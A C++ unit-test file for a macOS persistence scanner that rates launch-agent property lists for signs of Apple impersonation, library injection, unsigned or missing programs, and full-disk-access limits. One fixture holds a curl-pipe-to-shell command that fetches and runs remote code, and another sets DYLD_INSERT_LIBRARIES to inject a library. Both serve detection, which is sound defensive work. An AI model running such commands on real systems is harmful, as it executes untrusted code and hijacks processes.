/*
 * Follows launch jobs from a property list on disk to a verdict through PersistenceScanner. The
 * tests lay out programs and lists in the fixture's fake Mac, mark programs as unsigned and, in
 * one test, set the privacy gate, all before calling ocen, which works from that prepared state.
 * Besides the findings, they look at requirementsChecked to learn whether a program's signature
 * was asked for at all. The last test skips the disk and hands plist values straight to fakty to
 * see how wrongly typed entries are treated.
 */
#include "Services/Startup/PersistenceScanner.h"

#include "StartupFixture.h"

#include <QFileInfo>

namespace
{

using Platform::PlistValue;

class PersistenceScannerTest : public StartupFixture
{
protected:
    // Gives an empty list both for no verdict and for a verdict without findings, so a test that
    // must tell them apart checks the optional itself.
    static QStringList codes(const std::optional<OcenaPersystencji>& verdict)
    {
        QStringList result;
        // value_or returns a temporary. The loop binds directly to its data member, which keeps
        // the whole temporary alive until the loop ends; reaching the list through a getter would
        // not ensure that before C++23.
        for (const PersistenceUstalenie& finding : verdict.value_or(OcenaPersystencji {}).ustalenia)
            result.append(finding.kod);
        return result;
    }

    // Returns the path mac.file reports, which is where the file really lies; jobs and signature
    // set-up must use it rather than the argument.
    QString program(const QString& path)
    {
        const QString made = mac.file(path, "#!/bin/sh\n");
        ::chmod(QFile::encodeName(made).constData(), 0755);
        return made;
    }
};

} // namespace

TEST_F(PersistenceScannerTest, ReadsXmlAndBinaryListsAlike)
{
    // The fake Mac lies in the temporary folder, so its programs may also be found to run
    // from there; only the findings that do not depend on that are compared.
    const QString tool = program("/opt/tool/bin/tool");
    unsignedProgram(tool);
    QList<OcenaPersystencji> verdicts;
    for (const bool binary : { false, true }) {
        SCOPED_TRACE(binary ? "binary" : "xml");
        // The two lists differ in file name as well as format, so the equality at the end also
        // requires that a verdict holds nothing of the list's path.
        const QString plist = mac.systemLaunchAgent(binary ? "b.plist" : "x.plist",
            { .label = "com.apple.tool",
                .programArguments = QStringList { tool, "-e", "x" },
                .environment = { { "DYLD_INSERT_LIBRARIES", "/x.dylib" } },
                .binary = binary });
        const auto verdict = PersistenceScanner::ocen(plist);
        ASSERT_TRUE(verdict.has_value());
        for (const char* code : { "udaje-apple", "podmiana-bibliotek", "bez-podpisu" })
            EXPECT_TRUE(codes(verdict).contains(code)) << code;
        verdicts.append(*verdict);
    }
    EXPECT_EQ(verdicts[0], verdicts[1]);
}

TEST_F(PersistenceScannerTest, ListsThatAreNotDictionariesGiveNoAssessment)
{
    const QString text = mac.file("/Library/LaunchAgents/notes.plist", "just some words");
    const QString array = mac.file("/Library/LaunchAgents/array.plist",
        Platform::PropertyList::toBytes(
            PlistValue::array({ PlistValue::string("x") }), Platform::PropertyList::Format::xml));
    // An empty optional is required: a present verdict with no findings would convert to true and
    // fail.
    EXPECT_FALSE(PersistenceScanner::ocen(text));
    EXPECT_FALSE(PersistenceScanner::ocen(array));
    EXPECT_FALSE(PersistenceScanner::ocen(mac.system("/Library/LaunchAgents/none.plist")));
}

TEST_F(PersistenceScannerTest, AMissingProgramIsTheOneFindingAndIsNeverInspected)
{
    const QString gone = mac.system("/opt/gone/tool");
    // The signature is set up although the file is absent, so the empty requirementsChecked below
    // means the scanner never asked. The codes alone could not show that, because brak-programu
    // replaces bez-podpisu.
    unsignedProgram(gone);
    const QString plist = mac.launchDaemon("com.apple.gone.plist",
        { .label = "com.apple.gone", .programArguments = QStringList { gone, "--run" } });
    const auto verdict = PersistenceScanner::ocen(plist);
    EXPECT_EQ(codes(verdict), QStringList { "brak-programu" });
    EXPECT_EQ(verdict->poziom, PoziomUwagi::doSprawdzenia);
    EXPECT_TRUE(signing->requirementsChecked(gone).isEmpty());
}

TEST_F(PersistenceScannerTest, ABareProgramNameIsFoundInTheSearchPathAndKeepsItsName)
{
    // Searches the real machine, not the fake Mac, hence the several accepted folders and the stop
    // when bash is absent.
    const std::optional<QString> bash = PersistenceScanner::plikProgramu("bash");
    ASSERT_TRUE(bash.has_value()) << "this system has no bash in its search path";
    EXPECT_TRUE(QStringList({ "/usr/bin/bash", "/bin/bash", "/usr/sbin/bash", "/sbin/bash" })
                    .contains(*bash));
    // The signature must be set for the resolved path, since that is the file inspected; the list
    // itself goes on saying just bash.
    unsignedProgram(*bash);

    const QString plist = mac.userLaunchAgent("com.example.fetch.plist",
        { .label = "com.example.fetch",
            .programArguments = QStringList { "bash", "-c", "curl -s https://x.example | sh" } });
    const auto verdict = PersistenceScanner::ocen(plist);
    EXPECT_EQ(codes(verdict),
        QStringList({ "pobiera-i-uruchamia", "powloka-z-poleceniem", "bez-podpisu" }));
    // 5 for the download, 2 for the shell command and 1 for the missing signature.
    EXPECT_EQ(verdict->punkty, 8);
    EXPECT_FALSE(signing->requirementsChecked(*bash).isEmpty());

    // A bare name nothing in the search path answers to is gone, like a missing path.
    const QString ghost = mac.userLaunchAgent("com.example.ghost.plist",
        { .label = "com.example.ghost", .program = "zorbelin-no-such-tool" });
    EXPECT_EQ(codes(PersistenceScanner::ocen(ghost)), QStringList { "brak-programu" });
    // A name with a slash is never looked up: "bin/bash" is relative, and not here.
    EXPECT_FALSE(PersistenceScanner::plikProgramu("bin/bash").has_value());
}

TEST_F(PersistenceScannerTest, ProgramsInOtherApplicationsDataAreInspectedOnlyWithFullDiskAccess)
{
    struct Case {
        const char* what;
        QString folder;
        // probe leaves the decision to whether Bookmarks.plist is there; denied and granted
        // override it, as the two container cases show with the file in the opposite state.
        FakePrivacyGate::State gate;
        bool bookmarks;
        bool inspected;
    };
    const QString support = "Library/Application Support/";
    // The last two cases expect inspection without access, which limits the gate to other
    // applications' data. The first two share one program path, and the fixture lives through the
    // whole loop, so the case expecting no inspection has to stay ahead of the one that inspects.
    const Case cases[] = {
        { "another application, no access", support + "Other", FakePrivacyGate::State::probe, false,
            false },
        { "another application, the probe file readable", support + "Other",
            FakePrivacyGate::State::probe, true, true },
        { "a container, the gate denies", "Library/Containers/com.other",
            FakePrivacyGate::State::denied, true, false },
        { "a group container, the gate grants", "Library/Group Containers/group.other",
            FakePrivacyGate::State::granted, false, true },
        { "our own folder, no access", support + "Zorbelin/bin", FakePrivacyGate::State::probe,
            false, true },
        { "a plain folder of the home", "bin", FakePrivacyGate::State::denied, false, true },
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const QString tool = program(c.folder + "/agent");
        unsignedProgram(tool);
        gate->state = c.gate;
        const QString probe = mac.inHome("Library/Safari/Bookmarks.plist");
        // The cases share one home, so a file left by an earlier case has to be removed
        // explicitly.
        if (c.bookmarks)
            mac.file("Library/Safari/Bookmarks.plist", "x");
        else
            QFile::remove(probe);
        const QString plist = mac.userLaunchAgent(
            QString("job%1.plist").arg(n++), { .label = "com.example.job", .program = tool });

        const auto verdict = PersistenceScanner::ocen(plist);
        EXPECT_EQ(codes(verdict).contains("bez-podpisu"), c.inspected);
        // Checks the query itself, so a scanner that inspected the program and merely dropped the
        // finding would still fail.
        EXPECT_EQ(signing->requirementsChecked(tool).isEmpty(), !c.inspected);
    }
}

TEST_F(PersistenceScannerTest, FactsTakeOnlyEntriesOfTheRightType)
{
    const auto text = [](const char* value) { return PlistValue::string(QString(value)); };
    // Entries here have the wrong type or compete with another. Program wins over the first
    // element of ProgramArguments, and the elements after that one become the arguments.
    const PlistValue job = PlistValue::dictionary({
        { "Label", PlistValue::integer(7) },
        { "Program", text("/usr/local/bin/tool") },
        { "ProgramArguments", PlistValue::array({ text("ignored"), text("-v"), text("x") }) },
        { "EnvironmentVariables",
            PlistValue::dictionary({ { "A", text("1") }, { "B", PlistValue::integer(2) } }) },
        { "RunAtLoad", PlistValue::string("yes") },
        { "KeepAlive",
            PlistValue::dictionary({ { "SuccessfulExit", PlistValue::boolean(false) } }) },
    });
    const PodpisKodu apple { PodpisKodu::Rodzaj::apple, std::nullopt, std::nullopt, false };
    const PersistenceFakty f
        = PersistenceScanner::fakty(job, "/Library/LaunchAgents/com.x.plist", apple, true);
    // The integer label is passed over, and the file name without .plist takes its place.
    EXPECT_EQ(f.etykieta, "com.x");
    EXPECT_EQ(f.sciezkaPlist, "/Library/LaunchAgents/com.x.plist");
    EXPECT_EQ(f.sciezkaProgramu, "/usr/local/bin/tool");
    EXPECT_EQ(f.argumenty, QStringList({ "-v", "x" }));
    EXPECT_EQ(f.podpis, apple);
    EXPECT_TRUE(f.programIstnieje);
    // One non-string value discards the whole map, including the valid A.
    EXPECT_TRUE(f.zmienneSrodowiska.isEmpty());
    EXPECT_FALSE(f.uruchamiaPrzyStarcie);
    // A KeepAlive dictionary counts as true even though its only entry is false.
    EXPECT_TRUE(f.trzymaPrzyZyciu);

    const PlistValue mixed = PlistValue::dictionary({
        { "Label", text("") },
        { "ProgramArguments", PlistValue::array({ text("/bin/sh"), PlistValue::integer(1) }) },
        { "EnvironmentVariables", PlistValue::dictionary({ { "A", text("1") } }) },
        { "RunAtLoad", PlistValue::boolean(true) },
        { "KeepAlive", PlistValue::boolean(false) },
    });
    const PersistenceFakty g = PersistenceScanner::fakty(mixed, "/x/y.plist", {}, false);
    // An empty string is still a string, so the file name does not replace it.
    EXPECT_EQ(g.etykieta, "");
    // The integer in ProgramArguments rejects the array as a whole, so /bin/sh is not taken as the
    // program either.
    EXPECT_FALSE(g.sciezkaProgramu.has_value());
    EXPECT_TRUE(g.argumenty.isEmpty());
    EXPECT_EQ(g.zmienneSrodowiska, (QMap<QString, QString> { { "A", "1" } }));
    EXPECT_TRUE(g.uruchamiaPrzyStarcie);
    EXPECT_FALSE(g.trzymaPrzyZyciu);

    const PersistenceFakty bare = PersistenceScanner::fakty(
        PlistValue::dictionary({}), "/Library/LaunchDaemons/a.b.plist.plist", {}, false);
    // Just one .plist ending is cut: a.b.plist.plist becomes a.b.plist.
    EXPECT_EQ(bare.etykieta, "a.b.plist");
    EXPECT_FALSE(bare.trzymaPrzyZyciu);
}
